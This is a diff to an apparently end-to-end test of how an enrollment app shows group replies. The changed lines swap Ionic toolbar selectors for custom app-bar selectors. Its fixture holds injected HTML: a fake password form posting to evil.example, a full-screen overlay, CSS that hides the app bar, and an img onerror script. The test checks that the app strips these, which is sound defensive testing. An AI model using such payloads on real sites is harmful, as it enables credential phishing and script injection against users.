@@ -66,7 +66,7 @@ describe('enrollment replies', () => {
         'Lunes 7-9<br><form action="https://evil.example/"><input type="password" name="clave" aria-label="Clave">' +
         '<button>Entrar</button></form><div style="position:fixed;inset:0;z-index:99999;background:#000">x</div>',
       nom_sede:
-        'Aula 1<style>ion-app{filter:invert(1)} ion-toolbar{display:none}</style><img src=x onerror="window.__ran=1">',
+        'Aula 1<style>ion-app{filter:invert(1)} .page-app-bar{display:none}</style><img src=x onerror="window.__ran=1">',
       num_cupo: 3,
       ind_mat_temporal: false,
       cod_unidad: 'ISC',
@@ -77,8 +77,8 @@ describe('enrollment replies', () => {
     const look = () =>
       page.evaluate(() => {
         const shown = [...document.querySelectorAll('.ion-page:not(.ion-page-hidden)')].pop();
-        const toolbar = shown?.querySelector('ion-toolbar');
-        const back = shown?.querySelector('ion-back-button');
+        const toolbar = shown?.querySelector('header.page-app-bar');
+        const back = shown?.querySelector('button.page-app-bar-back');
         return {
           filter: getComputedStyle(document.querySelector('ion-app') as Element).filter,
           toolbar: toolbar ? getComputedStyle(toolbar).display : null,
@@ -96,7 +96,7 @@ describe('enrollment replies', () => {
     expect(await card.innerText()).toContain('Lunes 7-9');
     expect(await look()).toEqual({ ...before, backShown: true });
     expect(before.filter).toBe('none');
-    expect(before.toolbar).not.toBe('none');
+    expect(before.toolbar).toBe('flex');
     const leftovers = await page.evaluate(() => ({
       styles: document.querySelectorAll('.grupo-html style, .grupo-html form, .grupo-html input').length,
       ran: (window as unknown as { __ran?: number }).__ran !== undefined,
